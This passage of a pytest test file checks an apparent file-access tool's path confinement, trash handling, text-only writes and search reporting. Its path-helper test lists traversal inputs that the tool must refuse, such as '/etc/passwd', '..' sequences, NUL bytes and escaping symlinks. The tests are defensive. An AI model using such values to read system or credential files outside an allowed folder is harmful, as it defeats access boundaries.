    monkeypatch.setattr(pc.mod, "_device", lambda p: -1 if p.startswith(str(pc.home)) else real_device(p))
    monkeypatch.setattr(pc.mod, "_mount_top", lambda p, dev: str(vol))
    assert (await pc("delete_path", str(vol / "docs" / "a.txt")))["status"] == "ok"
    mine = vol / (".Trash-%d" % os.getuid())
    assert (mine / "files" / "a.txt").read_text() == "a" and _info(mine, "a.txt") == "docs/a.txt"
    assert stat.S_IMODE(mine.stat().st_mode) == 0o700
    # a trash folder that is not a real folder of ours: refused, never deleted for good
    (vol / "docs" / "b.txt").write_text("b", encoding="utf-8")
    os.rename(mine, vol / "old")
    mine.symlink_to(vol / "old")
    got = await pc("delete_path", str(vol / "docs" / "b.txt"))
    assert got["error"] == "the Recycle Bin refused it (code 1)" and (vol / "docs" / "b.txt").read_text() == "b"
    assert pc.events.statuses()[-1] == "the Recycle Bin refused it (code 1)"


async def test_russian_texts_follow_the_language_valve(pc):
    pc.set(language="ru")
    assert (await pc("list_dir", user="u-user"))["error"] == "Только администратор студии может работать с файлами ПК."
    assert (await pc("read_file", str(pc.settings)))["error"] == "Этот файл студии закрыт: в нём ключи и пароли."
    pc.set(language="EN-us")
    assert (await pc("read_file", str(pc.settings)))["error"] == closed_text()


# -- the one path helper --


def test_inside_joins_only_below_its_root(pc, tmp_path):
    inside = pc.mod.inside
    base = tmp_path / "base"
    (base / "a").mkdir(parents=True)
    (base / "in").symlink_to(base / "a")
    (base / "out").symlink_to(tmp_path)
    assert inside(base, "a/b.txt") == base / "a" / "b.txt"
    assert inside(str(base), "a\\.\\b.txt") == base / "a" / "b.txt"
    assert inside(base, "in/x") == base / "a" / "x"
    assert inside(base, ".") == base
    for bad in ("", "/etc/passwd", "\\x", "C:x", "c:\\x", "..", "a/../b", "a\\..\\..", "a\x00b", "a\nb", "a\x7f",
                "out/x", "out"):
        assert inside(base, bad) is None, bad
    assert inside("", "a") is None and inside(base, None) is None


# -- only text goes into a file --


@pytest.mark.parametrize("name, args", [
    ("write_file", ("cfg.json", {"theme": "dark", "autosave": True, "recent": None})),
    ("write_file", ("cfg.json", ["a", "b"])),
    ("write_file", ("cfg.json", 42)),
    ("write_file", ("cfg.json", None)),
    ("write_file", ("cfg.json", b'{"theme": "dark"}')),
    ("edit_file", ("cfg.json", {"theme": "light"}, "x")),
    ("edit_file", ("cfg.json", '"theme": "light"', {"theme": "dark"})),
    ("edit_file", ("cfg.json", '"theme": "light"', None)),
    ("edit_file", ("cfg.json", 1, "2")),
])
async def test_only_text_is_written_into_a_file(pc, name, args):
    pc.ws.mkdir(parents=True)
    cfg = pc.ws / "cfg.json"
    cfg.write_text('{"theme": "light", "n": 1}', encoding="utf-8")
    for append in ((False, True) if name == "write_file" else (None,)):
        extra = {} if append is None else {"append": append}
        got = await pc(name, *args, **extra)
        assert got["status"] == "error" and "as one string" in got["error"], got
        assert cfg.read_text(encoding="utf-8") == '{"theme": "light", "n": 1}'
    assert os.listdir(pc.ws) == ["cfg.json"]


async def test_text_holding_json_is_written_as_given(pc):
    got = await pc("write_file", "cfg.json", '{"theme": "dark", "autosave": true}')
    assert got["status"] == "ok" and (pc.ws / "cfg.json").read_text() == '{"theme": "dark", "autosave": true}'
    assert (await pc("edit_file", "cfg.json", "true", ""))["status"] == "ok"
    assert (pc.ws / "cfg.json").read_text() == '{"theme": "dark", "autosave": }'


# -- folders a search cannot read --


def _unreadable(monkeypatch, *paths):
    """The system refuses to list these folders (as for another user's folder; the tests may run as root)."""
    real = os.scandir
    closed = {str(p) for p in paths}

    def scandir(path="."):
        if os.fspath(path) in closed:
            raise PermissionError(errno.EACCES, os.strerror(errno.EACCES), os.fspath(path))
        return real(path)

    monkeypatch.setattr(os, "scandir", scandir)


async def test_a_folder_the_search_cannot_read_is_said(pc, monkeypatch):
    pc.ws.mkdir(parents=True)
    for rel in ("open/a.txt", "locked/b.txt", "open/deep/c.txt", "b.txt", "plain/sub/d.txt"):
        (pc.ws / rel).parent.mkdir(parents=True, exist_ok=True)
        (pc.ws / rel).write_text("x", encoding="utf-8")
    _unreadable(monkeypatch, pc.ws / "locked", pc.ws / "open" / "deep", pc.home / "private")
    (pc.home / "private").mkdir()
    got = await pc("find_files", "*.txt")
    assert got["status"] == "ok" and got["count"] == 3
    assert got["not_searched"] == sorted([str(pc.ws / "locked"), str(pc.ws / "open" / "deep")])
    assert got["note"] == "2 folders could not be read and were not searched (see not_searched)."
    assert pc.events.statuses()[-1] == "Found: 3; 2 folders could not be searched"
    # the folder asked for itself: said as list_dir says it, never "Found: 0"
    private = str(pc.home / "private")
    want = {"status": "error", "error": "%s: %s" % (os.strerror(errno.EACCES), private)}
    assert await pc("find_files", "*", private) == want
    assert pc.events.statuses()[-1] == want["error"]
    assert (await pc("list_dir", private))["error"] == want["error"]
    # a search with no folder it could not read says nothing of the kind
    got = await pc("find_files", "*.txt", str(pc.ws / "plain"))
    assert got["count"] == 1 and "not_searched" not in got and "note" not in got
    assert pc.events.statuses()[-1] == "Found: 1"


@pytest.mark.parametrize("refused, count, line, note", [
    ((), 3, "Found: 3", None),
    (("locked.txt",), 2, "Found: 2; 1 files could not be opened",
     "1 files could not be opened and were not searched for the phrase (see not_opened)."),
    (("locked.txt", "sub/busy.log"), 1, "Found: 1; 2 files could not be opened",
     "2 files could not be opened and were not searched for the phrase (see not_opened)."),
])
async def test_a_phrase_search_says_which_files_it_could_not_open(pc, monkeypatch, refused, count, line, note):
    for rel, text in (("open.txt", "the Invoice"), ("locked.txt", "invoice"), ("sub/busy.log", "INVOICE"),
                      ("other.txt", "nothing")):
        (pc.ws / rel).parent.mkdir(parents=True, exist_ok=True)
        (pc.ws / rel).write_text(text, encoding="utf-8")
    (pc.ws / "sub" / "busy.log").touch()
    real, closed = os.open, {str(pc.ws / r) for r in refused}

    def sys_open(path, *a, **k):  # locked by another program, or another user's (the tests may run as root)
        if os.fspath(path) in closed:
            raise PermissionError(errno.EACCES, os.strerror(errno.EACCES), os.fspath(path))
        return real(path, *a, **k)

    monkeypatch.setattr(os, "open", sys_open)
    got = await pc("find_files", "*", "", "invoice")
    assert got["status"] == "ok" and got["count"] == count
    assert got.get("not_opened", []) == sorted(closed) and got.get("note") == note
    assert pc.events.statuses()[-1] == line


async def test_the_names_of_folders_not_searched_are_bounded(pc, monkeypatch):
    base = pc.ws / "many"
    for i in range(60):
        (base / ("d%02d" % i)).mkdir(parents=True)
    _unreadable(monkeypatch, *[base / ("d%02d" % i) for i in range(60)])
    got = await pc("find_files", "*", str(base))
    assert got["count"] == 0 and len(got["not_searched"]) == 50
    assert set(got["not_searched"]) < {str(base / ("d%02d" % i)) for i in range(60)}
    assert got["note"].startswith("60 folders could not be read and were not searched")


# -- long names in the trash --


@pytest.mark.parametrize("name", [
    "д" * 123 + ".txt",                # 250 bytes: the info file's name would pass 255
    "a" * 246,                         # no extension
    "ж" * 125 + "x.stl",               # 255 bytes, the cut falls inside no letter
    "x" * 200 + "." + "e" * 54,        # an extension too long to keep whole
], ids=["cyrillic-250", "plain-246", "cyrillic-255", "long-extension"])
async def test_a_long_name_goes_to_the_trash(pc, name):
    pc.ws.mkdir(parents=True)
    for n in (1, 2, 3):
        (pc.ws / name).write_text("v%d" % n, encoding="utf-8")
        got = await pc("delete_path", name)
        assert got["status"] == "ok", got
    entries = sorted(os.listdir(pc.trash / "files"))
    infos = sorted(os.listdir(pc.trash / "info"))
    assert len(entries) == 3 and infos == sorted(e + ".trashinfo" for e in entries)
    for e in entries:
        assert len(os.fsencode(e + ".trashinfo")) <= 255 and e.encode("utf-8")  # whole letters only
        assert _info(pc.trash, e) == str(pc.ws / name)  # the original name is kept in the record
    assert sorted((pc.trash / "files" / e).read_text() for e in entries) == ["v1", "v2", "v3"]
    ext = os.path.splitext(name)[1]
    if len(ext) <= 16:
        assert all(e.endswith(ext) for e in entries)


@pytest.mark.parametrize("valves", [{"workspace": "/tmp/a\0b"}, {"workspace": "ws\udc80\ud800"},
                                    {"protected": "/tmp/a\0b;/tmp/\ud800"}], ids=["nul", "surrogate", "closed"])
async def test_a_malformed_path_in_the_valves_is_an_error_result_or_names_nothing(pc, valves):
    """The administrator's valves are paths too: a workspace no system can name is said so, and a closed
    path no system can name closes nothing."""
    pc.set(confirm=False, **valves)
    got = await pc("list_dir", "/tmp")
    if "workspace" in valves:
        assert got["status"] == "error" and "workspace" in got["error"].lower(), got
    else:
        assert got["status"] == "ok", got
